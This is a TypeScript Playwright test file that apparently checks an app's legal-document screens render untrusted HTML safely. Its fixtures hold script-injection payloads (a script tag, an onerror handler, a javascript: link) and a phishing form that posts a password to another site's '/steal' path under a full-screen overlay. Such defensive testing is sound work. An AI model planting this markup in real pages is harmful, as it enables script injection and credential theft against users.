import type { Locator, Page } from '@playwright/test';

/** A legal-document page (privacy policy or terms of use). */
export class LegalPageModel {
  readonly screen: Locator;
  readonly html: Locator;

  constructor(
    readonly page: Page,
    testId: 'PrivacyPolicyScreen' | 'TermsOfUseScreen',
  ) {
    this.screen = page.getByTestId(testId);
    this.html = this.screen.getByTestId('HtmlAsWidgets');
  }

  /** What the injected probes wrote, if any of them ran. */
  probe(): Promise<unknown> {
    return this.page.evaluate(() => (window as Window & { __probe?: unknown }).__probe);
  }
}

/** Legal HTML with a script, an event handler and a script address that must never run, then a plain link. */
export function probedLegalHtml(title: string): string {
  return [
    `<h1>${title}</h1>`,
    '<p>Fassung des Kundenportals vom 1. Dezember 2026.</p>',
    "<script>window.__probe = 'script';</script>",
    '<img src="/does-not-exist.png" alt="Probe" onerror="window.__probe = \'onerror\'">',
    '<a href="javascript:window.__probe = \'link\'" data-probe-link>Weiter</a>',
    // Opens through the launcher: once its launch is seen, a tap before it has been handled.
    '<a href="https://portal.example/after" data-after-link>Danach</a>',
  ].join('\n');
}

/** Legal HTML with a password form that posts to another site and a full-screen overlay with a link over the app. */
export function phishingLegalHtml(title: string, elsewhere: string): string {
  return [
    `<h1>${title}</h1>`,
    '<p>Bitte bestätigen Sie Ihr Konto.</p>',
    `<form action="${elsewhere}/steal" method="post" data-probe-form>`,
    '<label>Passwort <input type="password" name="password" autofocus></label>',
    '<button type="submit">Bestätigen</button>',
    '</form>',
    `<div data-probe-overlay style="position:fixed;inset:0;z-index:2147483647;background:#fff"><a href="${elsewhere}/phish" target="_top">Weiter zur Anmeldung</a></div>`,
  ].join('\n');
}
